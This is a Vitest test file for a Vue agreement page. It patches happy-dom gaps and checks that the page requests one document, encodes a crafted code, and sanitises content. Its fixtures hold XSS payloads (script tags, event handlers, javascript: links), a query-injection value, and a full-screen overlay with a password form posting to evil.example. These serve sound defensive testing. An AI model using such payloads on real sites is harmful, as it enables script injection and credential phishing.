/*
 * Renders the agreement page in happy-dom against a mocked detail endpoint and checks what it
 * requests, what title and body it draws, and which markup survives its sanitiser. A test sets its
 * reply with answerDocument before it renders or pushes the page, because the request goes out as
 * the page opens. The title and body helpers then query the drawn section afresh on each call. The
 * DOM gaps are filled once at module load, before any render, and stay filled for the tests that
 * follow.
 */
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { within } from '@testing-library/vue';
import * as feedback from '@/platform/feedback';
import * as logger from '@/platform/log';
import { answer, envelope, recordRequests, type SeenRequest } from '@tests/mockServer';
import { renderPage, resetClient, settle } from '@tests/harness';
import * as account from '@/modules/account/api';
import { nav } from '@/platform/navigation';

const ROUTE = 'pages/agreements/agreements';

// Two gaps of happy-dom that the sanitiser runs into, filled as browsers behave:
// Node.prototype.nodeName answers '' for elements instead of the tag name, and a node
// iterator stops at a node removed under it instead of going on with the rest.
function fillDomGaps(): void {
  // Taken before the property is redefined below. Looked up later, it would be the new getter, and
  // the fallback would call itself without end.
  const baseNodeName = Object.getOwnPropertyDescriptor(Node.prototype, 'nodeName')!.get!;
  Object.defineProperty(Node.prototype, 'nodeName', {
    configurable: true,
    get(this: Node) {
      // Climbs from the node's nearest prototype and lets the first nodeName getter win, so a more
      // specific class decides before Node does. The climb must stop short of Node.prototype,
      // where it would find this very getter and recurse.
      for (let proto = Object.getPrototypeOf(this); proto && proto !== Node.prototype; proto = Object.getPrototypeOf(proto)) {
        const getter = Object.getOwnPropertyDescriptor(proto, 'nodeName')?.get;
        if (getter) return getter.call(this) as string;
      }
      return baseNodeName.call(this) as string;
    },
  });
  let owner = Object.getPrototypeOf(document);
  // Finds the prototype that really owns createNodeIterator, so the replacement reaches other
  // documents inheriting from it and not just the global one.
  while (!Object.getOwnPropertyDescriptor(owner, 'createNodeIterator')) owner = Object.getPrototypeOf(owner);
  owner.createNodeIterator = function (root: Node, whatToShow = 0xffffffff) {
    const nodes: Node[] = [];
    const walk = (node: Node) => {
      // whatToShow is a bit mask with bit nodeType - 1 for each type: an element (1) tests bit
      // value 1, a text node (3) tests 4, a comment (8) tests 128. The default 0xffffffff has all
      // 32 bits set, so it lets each of them through.
      if (whatToShow & (1 << (node.nodeType - 1))) nodes.push(node);
      node.childNodes.forEach(walk);
    };
    // The list is a snapshot in document order taken before iteration starts. Removing a node
    // later shifts no positions, and nodes added later are not visited.
    walk(root);
    let at = 0;
    // Carries just root, whatToShow and nextNode, hence the cast; a caller that needs another
    // NodeIterator member would find it undefined.
    return {
      root,
      whatToShow,
      nextNode: () => {
        while (at < nodes.length) {
          const node = nodes[at++]!;
          // Skips nodes that have left the tree, including those that went with a removed
          // ancestor. With [root, a, b], the index is already 2 once a is handed out, so removing
          // a still leads on to b.
          if (node === root || root.contains(node)) return node;
        }
        return null;
      },
    } as unknown as NodeIterator;
  };
}
// Has to run before the first render, since the sanitiser depends on both replacements.
fillDomGaps();

let seen: SeenRequest[];
let toast: ReturnType<typeof vi.spyOn>;
let log: ReturnType<typeof vi.spyOn>;

beforeEach(() => {
  resetClient();
  seen = recordRequests();
  toast = vi.spyOn(feedback, 'toast').mockImplementation(() => {});
  log = vi.spyOn(logger, 'log').mockImplementation(() => {});
});

function section(): HTMLElement {
  // Takes the first match, so with two agreement pages on the stack this is the lower one. The
  // push test picks the upper one by index instead.
  return document.querySelector(`section.page-host[data-route="${ROUTE}"]`) as HTMLElement;
}
/**
 * Limited to the header, because the document's own content may hold headings too.
 */
const title = () => within(section().querySelector('header')!).getByRole('heading').textContent;
const body = () => section().querySelector('.page-body') as HTMLElement;

function answerDocument(record: object | undefined, code = '200', msg = ''): void {
  // An undefined record leaves the envelope without data, which differs from a record with blank
  // fields. The code and message vary separately, so a "200" without a record can be set up as
  // well.
  answer('adminapp/agreement/detail', envelope(code, record === undefined ? undefined : { data: record }, msg), 'get');
}

describe('agreement page', () => {
  it('logs the code, asks for that document only and shows it under its own title', async () => {
    answerDocument({
      id: '2',
      code: 'P08B3OP7',
      title: '隐私政策（2024版）',
      content: '<h2>隐私政策</h2><p>我们<strong>重视</strong>您的信息。</p><ul><li>一</li><li>二</li></ul>',
    });
    await renderPage(ROUTE, { code: 'P08B3OP7' });
    expect(log).toHaveBeenCalledWith('P08B3OP7');
    // toMatchObject compares array lengths too, so a second request would fail here even if the
    // first one matched.
    expect(seen).toMatchObject([{ method: 'GET', path: 'adminapp/agreement/detail', query: { code: 'P08B3OP7' } }]);
    expect(title()).toBe('隐私政策（2024版）');
    const page = within(body());
    expect(page.getByRole('heading', { name: '隐私政策' }).tagName).toBe('H2');
    expect(page.getByText('重视').tagName).toBe('STRONG');
    expect(page.getAllByRole('listitem').map((item) => item.textContent)).toEqual(['一', '二']);
  });

  it('asks at the push itself once its code is at hand, once, and shows what it asked for', async () => {
    answerDocument({ title: '用户协议', content: '<p>协议正文</p>' });
    await renderPage(ROUTE, { code: 'ZHV22734' });
    // Spied on after the first page has loaded, so the count below starts with the push.
    const asked = vi.spyOn(account, 'agreementDetail');
    answerDocument({ title: '隐私政策', content: '<p>政策正文</p>' });
    // Deliberately not awaited: the next expectation runs in the same synchronous turn, so it
    // passes only if push itself starts the request.
    const pushed = nav.push(ROUTE, { code: 'P08B3OP7' });
    // nothing of the page is drawn yet
    expect(asked).toHaveBeenCalledExactlyOnceWith('P08B3OP7');
    await pushed;
    await settle();
    // Still one call after mounting, which shows that the drawn page uses the request begun by the
    // push and does not ask again.
    expect(asked).toHaveBeenCalledOnce();
    expect(seen.map((request) => request.query)).toEqual([{ code: 'ZHV22734' }, { code: 'P08B3OP7' }]);
    expect(log).toHaveBeenLastCalledWith('P08B3OP7');
    // Both pages stay in the document while stacked; index 1 is the pushed one.
    const top = document.querySelectorAll(`section.page-host[data-route="${ROUTE}"]`)[1] as HTMLElement;
    expect(within(top.querySelector('header')!).getByRole('heading').textContent).toBe('隐私政策');
    expect(top.querySelector('article')?.textContent).toBe('政策正文');
  });

  // One case has a failing code with a message, the other a "200" with nothing in it. Both must
  // end in the same blank page rather than an exception or leftover text.
  it.each([
    { case: 'a code the server does not know', reply: () => answerDocument(undefined, '500', '协议不存在') },
    { case: 'a reply without the record', reply: () => answerDocument(undefined) },
  ])('$case: an empty page with an empty title', async ({ reply }) => {
    reply();
    await renderPage(ROUTE, { code: 'NOPE0000' });
    expect(title()).toBe('');
    expect(body().textContent?.trim()).toBe('');
  });

  it('shows the server message of a refusal through the response hook only', async () => {
    answerDocument(undefined, '500', '协议不存在');
    await renderPage(ROUTE, { code: 'NOPE0000' });
    // The exact count matters: a page that also showed the message itself would bring it to two.
    expect(toast).toHaveBeenCalledExactlyOnceWith('协议不存在');
  });

  it('keeps a crafted code inside the one query parameter', async () => {
    answerDocument(undefined, '500', 'x');
    // Unencoded, the & would start a second code parameter and the # would cut off the rest as a
    // fragment. The server must receive the whole text as one value.
    await renderPage(ROUTE, { code: 'X&code=ZHV22734#y' });
    expect(seen).toHaveLength(1);
    expect(seen[0]!.path).toBe('adminapp/agreement/detail');
    expect(seen[0]!.query).toEqual({ code: 'X&code=ZHV22734#y' });
  });

  it('renders the formatting of the document but no script, handler or script address', async () => {
    const ran = vi.fn();
    // Placed on window because the handlers in the content below call window.ran(); any of them
    // that survived and fired would be counted.
    (window as unknown as { ran: () => void }).ran = ran;
    answerDocument({
      title: '用户协议',
      content: [
        '<h3>条款</h3>',
        '<script>window.ran()</script>',
        '<img src="x.png" onerror="window.ran()">',
        '<p onclick="window.ran()">正文<b>加粗</b></p>',
        '<a href="javascript:window.ran()">坏链接</a>',
        '<a href="https://example.com/terms">条款全文</a>',
        '<style>body { display: none }</style>',
        '<svg onload="window.ran()"><circle r="1"></circle></svg>',
      ].join(''),
    });
    await renderPage(ROUTE, { code: 'ZHV22734' });
    const html = body().innerHTML;
    expect(html).not.toMatch(/<script|onerror|onclick|onload|javascript:|<style/i);
    const page = within(body());
    expect(page.getByRole('heading', { name: '条款' })).toBeTruthy();
    expect(page.getByText('加粗').tagName).toBe('B');
    expect(body().querySelector('img')?.getAttribute('src')).toBe('x.png');
    // Looked up by text, since an anchor without href no longer has the link role. The words stay
    // readable while the address is gone.
    expect(page.getByText('坏链接').getAttribute('href')).toBeNull();
    const link = page.getByRole('link', { name: '条款全文' });
    // The supplied anchor has just an href, so target and rel must have been added on the way to
    // the page.
    expect([link.getAttribute('href'), link.getAttribute('target'), link.getAttribute('rel')]).toEqual([
      'https://example.com/terms',
      '_blank',
      'noopener noreferrer',
    ]);
    // Firing the events covers handlers attached in ways the markup check above cannot see.
    body().querySelector('p')!.dispatchEvent(new MouseEvent('click', { bubbles: true }));
    body().querySelector('img')!.dispatchEvent(new Event('error'));
    expect(ran).not.toHaveBeenCalled();
    expect(title()).toBe('用户协议');
  });
});

describe('a document that reaches beyond its page', () => {
  it('loses its inline styles and form controls, and keeps its text', async () => {
    // The fixed, full-size block would cover the whole client if its style survived, and the
    // password field would look like part of the application.
    answerDocument({
      title: '用户协议',
      content: [
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住</div>',
        '<p style="color:red">正文</p>',
        '<form action="https://evil.example/"><input name="pwd" placeholder="请输入密码"></form>',
        '<input type="checkbox"><button type="button">确定</button>',
        '<select><option>一</option></select><textarea>备注</textarea>',
      ].join(''),
    });
    await renderPage(ROUTE, { code: 'ZHV22734' });
    // Narrowed to the article so that styles and controls belonging to the page around it do not
    // count.
    const article = body().querySelector('article')!;
    expect(article.querySelectorAll('[style]')).toHaveLength(0);
    expect(article.querySelectorAll('input, button, select, textarea, form')).toHaveLength(0);
    expect(article.textContent).toContain('盖住');
    expect(within(article).getByText('正文').tagName).toBe('P');
  });
});
